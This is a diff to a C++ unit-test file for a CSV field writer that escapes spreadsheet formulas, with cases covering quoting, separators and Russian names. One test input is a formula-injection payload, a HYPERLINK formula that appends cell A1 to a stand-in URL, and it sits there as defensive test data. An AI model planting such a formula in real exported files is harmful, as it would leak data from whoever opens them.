@@ -4,6 +4,7 @@
 // quote, doubled) and the reading has a fraction, and the density and the
 // key with the separator too. The readings are those of the generator seeded
 // with 1: draws 4 1 7 7 4 for the lengths and 2 1 0 7 4 for the diameters.
+#include "CsvField.h"
 #include "OutputFormats.h"
 #include "StudentReadings.h"
 
@@ -53,7 +54,7 @@ TEST(CsvRecord, FieldByField) {
          "\"Smith, \"\"J\"\"\",313,31,31.4,31.1,31.7,31.7,31.4,31.02,31.01,31,31.07,31.04,"
          "8.9\r\n"},
         {"a of zero", "\t", 5, false, ",", ',',
-         "\t,5,0,\"0,4\",\"0,1\",\"0,7\",\"0,7\",\"0,4\",\"0,02\",\"0,01\",0,\"0,07\",\"0,04\","
+         "'\t,5,0,\"0,4\",\"0,1\",\"0,7\",\"0,7\",\"0,4\",\"0,02\",\"0,01\",0,\"0,07\",\"0,04\","
          "\"8,9\"\r\n"},
         // As Russian spreadsheets read csv: a comma left alone.
         {"a comma between semicolons, with the key", "Иванов; Пётр, \"Ё\"", -313, true, ",", ';',
@@ -68,6 +69,42 @@ TEST(CsvRecord, FieldByField) {
         std::string record;
         formatter.Add(record, Student(c));
         EXPECT_EQ(record, c.record) << c.what;
+    }
+}
+
+// What a spreadsheet would run as a formula is written as text; a number
+// stays a number.
+TEST(CsvField, AFormulaIsWrittenAsText) {
+    const struct {
+        const char* field;
+        char delimiter;
+        const char* written;
+    } cases[] = {
+        {"=1+1", ',', "'=1+1"},
+        {"=HYPERLINK(\"http://x/?\"&A1,\"x\")", ',',
+         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"x\"\")\""},
+        {"+7 (495) 123", ',', "'+7 (495) 123"},
+        {"-2+3", ';', "'-2+3"},
+        {"@SUM(A1)", ',', "'@SUM(A1)"},
+        {"\tИванов", ',', "'\tИванов"},
+        {"\rИванов", ',', "\"'\rИванов\""},
+        {"-", ',', "'-"},
+        {"--key", ',', "'--key"},
+        {"-,5", ';', "'-,5"},
+        {"-313", ',', "-313"},
+        {"+313", ',', "+313"},
+        {"-31,46", ';', "-31,46"},
+        {"-31,46", ',', "\"-31,46\""},
+        {"-31.46", ',', "-31.46"},
+        {"1-2", ',', "1-2"},
+        {"'Петров", ',', "'Петров"},
+        {"Петров =1", ',', "Петров =1"},
+        {"", ',', ""},
+    };
+    for (const auto& c : cases) {
+        std::string out;
+        AppendCsvField(out, c.field, c.delimiter);
+        EXPECT_EQ(out, c.written) << c.field;
     }
 }
 
